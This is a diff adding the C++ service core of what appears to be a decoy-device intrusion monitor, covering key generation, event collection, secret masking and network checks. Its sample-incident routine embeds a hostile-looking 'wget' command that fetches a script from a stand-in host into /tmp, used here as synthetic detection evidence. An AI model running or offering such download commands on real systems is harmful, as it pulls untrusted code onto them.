@@ -1,0 +1,364 @@
+#include "core/service/service.h"
+
+#include <malloc.h>
+#include <openssl/evp.h>
+#include <openssl/pem.h>
+
+#include <chrono>
+#include <cstdlib>
+
+#include "base/file.h"
+#include "base/ip.h"
+#include "base/random.h"
+#include "core/config/helpers.h"
+#include "core/config/packages.h"
+#include "core/network/network.h"
+#include "core/store/alerting.h"
+
+namespace core {
+namespace {
+
+using namespace std::chrono_literals;
+
+// The store as the package-defaults rules see it.
+class StoreSettings : public ModuleSettings {
+ public:
+  explicit StoreSettings(Store& store) : store_(store) {}
+  base::Result<std::string> Get(const std::string& key) override {
+    auto c = store_.DB().Acquire();
+    if (!c) return std::unexpected(c.error());
+    return GetSettingText(*c, key);
+  }
+  base::Status Set(const std::string& key, const std::string& json) override {
+    auto c = store_.DB().Acquire();
+    if (!c) return std::unexpected(c.error());
+    return SetSettingText(*c, key, json);
+  }
+  std::string DataDir() const override { return store_.Dir(); }
+
+ private:
+  Store& store_;
+};
+
+bool UpdateChecksDisabled() {
+  const char* v = std::getenv("VELLASTONE_DISABLE_UPDATE_CHECKS");
+  return v != nullptr && std::string_view(v) == "1";
+}
+
+}  // namespace
+
+base::Result<std::string> LoadOrCreateSSHKey(const std::string& data_dir) {
+  const std::string path = base::JoinPath(data_dir, "ssh-key");
+  if (auto existing = base::ReadFileLimited(path, 1 << 20, "ssh-key is too large")) return *existing;
+  EVP_PKEY* key = EVP_PKEY_Q_keygen(nullptr, nullptr, "ED25519");
+  if (key == nullptr) return base::Fail("generate ssh host key: key generation failed");
+  BIO* bio = BIO_new(BIO_s_mem());
+  const bool written = PEM_write_bio_PrivateKey(bio, key, nullptr, nullptr, 0, nullptr, nullptr) == 1;
+  EVP_PKEY_free(key);
+  char* data = nullptr;
+  const long len = BIO_get_mem_data(bio, &data);
+  std::string pem = written && len > 0 ? std::string(data, static_cast<size_t>(len)) : "";
+  BIO_free(bio);
+  if (pem.empty()) return base::Fail("generate ssh host key: encoding failed");
+  VS_TRY(base::WriteFileAtomic(path, pem, {.temp_prefix = ".ssh-key-"}));
+  return pem;
+}
+
+base::Status AddDesktopNotification(Store& store) {
+  bool done = false;
+  if (store.Get("desktop-default-v1", done) && done) return {};
+  std::lock_guard lock(store.mu());
+  // Read before the transaction: a transaction holds the one connection.
+  core::Config cfg = store.Config();
+  auto tx = store.DB().Begin();
+  if (!tx) return std::unexpected(tx.error());
+  bool has_desktop = false;
+  for (const auto& n : cfg.notifications) has_desktop |= n.kind == "desktop";
+  if (!has_desktop) {
+    Notification desktop;
+    desktop.id = "local-desktop";
+    for (const auto& n : cfg.notifications) {
+      if (n.id == desktop.id) desktop.id = "desktop-" + ID();
+    }
+    desktop.kind = "desktop";
+    desktop.name = "This computer";
+    desktop.enabled = true;
+    cfg.notifications.insert(cfg.notifications.begin(), desktop);
+    cfg.revision += 1;
+    VS_TRY(SetSetting(*tx, "config", cfg));
+  }
+  VS_TRY(SetSetting(*tx, "desktop-default-v1", true));
+  return tx->Commit();
+}
+
+std::string inventoryNetwork(const core::Config& cfg) {
+  const auto bind = base::IPAddr::Parse(cfg.bindAddress);
+  const bool loopback = bind && bind->IsLoopback();
+  if (cfg.allowUnfamiliarNetworks && !loopback) {
+    for (const Network& n : Networks()) {
+      if (n.address != cfg.bindAddress || (!cfg.bindInterface.empty() && n.name != cfg.bindInterface)) continue;
+      if (n.verified && n.fingerprint.starts_with("v2:")) return n.fingerprint;
+      return "unverified:" + n.name + ":" + n.address;
+    }
+    return "unverified:" + cfg.bindInterface + ":" + cfg.bindAddress;
+  }
+  if (cfg.networkFingerprint.starts_with("v2:")) return cfg.networkFingerprint;
+  return "local:" + cfg.bindInterface + ":" + cfg.bindAddress;
+}
+
+Service::Service(Store& store, std::string worker_path) : store_(store), worker_path_(std::move(worker_path)) {}
+
+Service::~Service() { Close(); }
+
+base::Result<std::unique_ptr<Service>> Service::NewServiceWithEngineWorker(Store& store,
+                                                                         const std::string& worker_path) {
+  if (worker_path.empty()) return base::Fail("engine worker path required");
+  std::unique_ptr<Service> s(new Service(store, worker_path));
+  if (auto started = s->start(); !started) {
+    s->ctx_.request_stop();
+    return std::unexpected(started.error());
+  }
+  return s;
+}
+
+base::Status Service::start() {
+  instance_id_ = ID();
+  log_ = diagnostics::New(store_.Dir(), "service");
+  config_ = store_.Config();
+  started_ = Now();
+
+  auto key = LoadOrCreateSSHKey(store_.Dir());
+  if (!key) return std::unexpected(key.error());
+  ssh_key_ = std::move(*key);
+
+  StoreSettings settings(store_);
+  VS_TRY(rememberOverrides(settings, config_));
+
+  {
+    std::lock_guard lock(change_);
+    reconcile(Config());
+  }
+
+  // The ten tasks, in their order. A task whose package is not part of this build is listed
+  // without a thread.
+  const std::stop_token stop = ctx_.get_token();
+  tasks_.push_back({"discovery scheduler", {}});
+  tasks_.push_back({"event collector", std::jthread([this] { collect(); })});
+  tasks_.push_back({"sharing sender", {}});
+  tasks_.push_back({"external-scan loop", {}});
+  tasks_.push_back({"notification sender", {}});
+  tasks_.push_back({"maintenance", std::jthread([this, stop] { maintenance(stop); })});
+  tasks_.push_back({"network watcher", std::jthread([this, stop] { watchNetwork(stop); })});
+  tasks_.push_back({"local discovery", {}});
+  tasks_.push_back({"module updater", {}});
+  tasks_.push_back({"application update checker", {}});
+  (void)UpdateChecksDisabled;
+
+  log_.Record("service.ready");
+  return {};
+}
+
+core::Config Service::Config() {
+  std::shared_lock lock(mu_);
+  core::Config copy;
+  // A copy through JSON shares nothing with the live record.
+  (void)base::json::Decode(base::json::Encode(config_), copy);
+  return copy;
+}
+
+core::Config Service::SnapshotConfig() {
+  core::Config c = Config();
+  {
+    std::shared_lock lock(mu_);
+    for (Module& m : c.modules) {
+      auto st = status_.find(m.id);
+      m.status = st == status_.end() ? "disabled" : st->second;
+      auto d = details_.find(m.id);
+      m.detail = d == details_.end() ? "" : d->second;
+    }
+  }
+  for (Notification& n : c.notifications) {
+    for (std::string* secret : {&n.url, &n.token, &n.userKey, &n.password}) {
+      if (!secret->empty()) *secret = "********";
+    }
+  }
+  return c;
+}
+
+void Service::Emit(Event event) {
+  std::shared_lock emit_lock(emit_mu_);
+  if (closing_) return;
+  if (event.at.IsZero()) event.at = Now();
+  bool retain = false;
+  {
+    std::shared_lock lock(mu_);
+    const Module* decoy = nullptr;
+    for (const Module& m : config_.modules) {
+      if (m.id == event.moduleId) {
+        decoy = &m;
+        break;
+      }
+    }
+    static const Module kNone{};
+    const Module& m = decoy ? *decoy : kNone;
+    if (m.secretCapture == "redact" || m.secretCapture == "retain") {
+      retain = m.secretCapture == "retain";
+    } else {
+      retain = config_.secretCapture == "retain";
+    }
+    event = classifyEvent(std::move(event), m);
+  }
+  event = store_.prepareSecrets(retain, std::move(event));
+  if (!events_.TryPush(std::move(event))) dropped_.fetch_add(1);
+}
+
+void Service::collect() {
+  while (auto next = events_.Pop()) {
+    Event event = std::move(*next);
+    const core::Config cfg = Config();
+    const std::string current = inventoryNetwork(cfg);
+    if (event.networkId.empty()) event.networkId = current;
+    // Passive discovery's knowledge of the source device joins here once discovery runs; until
+    // then an event keeps the MAC and name its session had.
+    if (event.networkId == current && !event.synthetic && !event.sourceMac.empty()) {
+      store_.ObserveDevice(event.sourceIp, event.sourceMac, event.deviceName, lookupMACVendor(event.sourceMac));
+    }
+    auto recorded = store_.Record(std::move(event), cfg.alertThreshold);
+    if (!recorded) {
+      dropped_.fetch_add(1);
+      continue;
+    }
+    broadcast("event");
+  }
+}
+
+void Service::broadcast(const std::string& topic) {
+  std::lock_guard lock(sub_mu_);
+  for (const auto& ch : subscribers_) (void)ch->try_send(boost::system::error_code(), topic);
+}
+
+std::shared_ptr<TopicChannel> Service::subscribe(boost::asio::any_io_executor ex) {
+  auto ch = std::make_shared<TopicChannel>(ex, 8);
+  std::lock_guard lock(sub_mu_);
+  subscribers_.insert(ch);
+  return ch;
+}
+
+void Service::unsubscribe(const std::shared_ptr<TopicChannel>& ch) {
+  std::lock_guard lock(sub_mu_);
+  subscribers_.erase(ch);
+}
+
+void Service::TestIncident() {
+  struct Sample {
+    const char *kind, *summary, *evidence, *severity;
+  } samples[] = {
+      {"authentication", "Sample: an unknown device tried to sign in to the camera", "username=admin password=[redacted]",
+       "medium"},
+      {"command", "Sample: the device attempted a download in a simulated shell",
+       "wget http://downloads.example.invalid/update.sh -O /tmp/update.sh - recorded only, never downloaded", "high"},
+  };
+  for (const Sample& s : samples) {
+    Event e;
+    e.kind = s.kind;
+    e.summary = s.summary;
+    e.evidence = s.evidence;
+    e.severity = s.severity;
+    e.sourceIp = "192.0.2.24";
+    e.moduleId = "reolink";
+    e.synthetic = true;
+    e.sessionId = "sample";
+    Emit(std::move(e));
+  }
+}
+
+void Service::reconcile(core::Config cfg) {
+  if (ctx_.stop_requested()) return;
+  const NetworkGuard guard = assessNetwork(Networks(), cfg);
+  std::unique_lock lock(mu_);
+  config_ = cfg;
+  status_.clear();
+  details_.clear();
+  for (const Module& m : cfg.modules) {
+    std::string status = "disabled", detail;
+    if (!m.enabled) {
+      detail = m.autoDisabledReason;
+    } else if (!cfg.onboarded) {
+      status = "paused";
+      detail = "Complete setup to start monitoring";
+    } else if (!guard.allowed) {
+      status = "paused";
+      detail = guard.title;
+    } else {
+      status = "needs-attention";
+      detail = "Engine unavailable: decoy listeners are not part of this build";
+    }
+    status_[m.id] = status;
+    details_[m.id] = detail;
+  }
+}
+
+void Service::maintenance(std::stop_token stop) {
+  base::Time last_prune;
+  while (base::SleepFor(stop, 30s)) {
+    {
+      std::lock_guard lock(change_);
+      reconcile(Config());
+    }
+    // No engine worker runs between ticks of this build; hand freed memory back.
+    malloc_trim(0);
+    if (last_prune.IsZero() || Now().Sub(last_prune) > std::chrono::hours(1)) {
+      store_.Prune(Config());
+      last_prune = Now();
+    }
+  }
+}
+
+void Service::watchNetwork(std::stop_token stop) {
+  std::string last;
+  while (base::SleepFor(stop, 5s)) {
+    std::lock_guard lock(change_);
+    const core::Config c = Config();
+    const NetworkGuard guard = assessNetwork(Networks(), c);
+    const std::string now = base::json::Encode(guard);
+    if (now == last) continue;
+    reconcile(c);
+    log_.Record(guard.allowed ? "network.allowed" : "network.paused");
+    broadcast("network");
+    last = now;
+  }
+}
+
+void Service::Close() {
+  std::call_once(close_once_, [this] {
+    ctx_.request_stop();
+    auto join = [this](std::string_view name) {
+      for (Task& t : tasks_) {
+        if (t.name == name && t.thread.joinable()) t.thread.join();
+      }
+    };
+    // The periodic tasks end at the stop; they are waited for, so that none of them touches the
+    // store after it is closed.
+    join("maintenance");
+    join("network watcher");
+    std::lock_guard change(change_);
+    {
+      std::unique_lock emit(emit_mu_);
+      closing_ = true;
+      events_.Close();
+    }
+    // The collector stores every event queued before the queue closed.
+    join("event collector");
+    for (Task& t : tasks_) {
+      if (t.thread.joinable()) t.thread.join();
+    }
+    {
+      std::lock_guard lock(sub_mu_);
+      for (const auto& ch : subscribers_) ch->close();
+    }
+    store_.Close();
+    log_.Record("service.stopped");
+  });
+}
+
+}  // namespace core
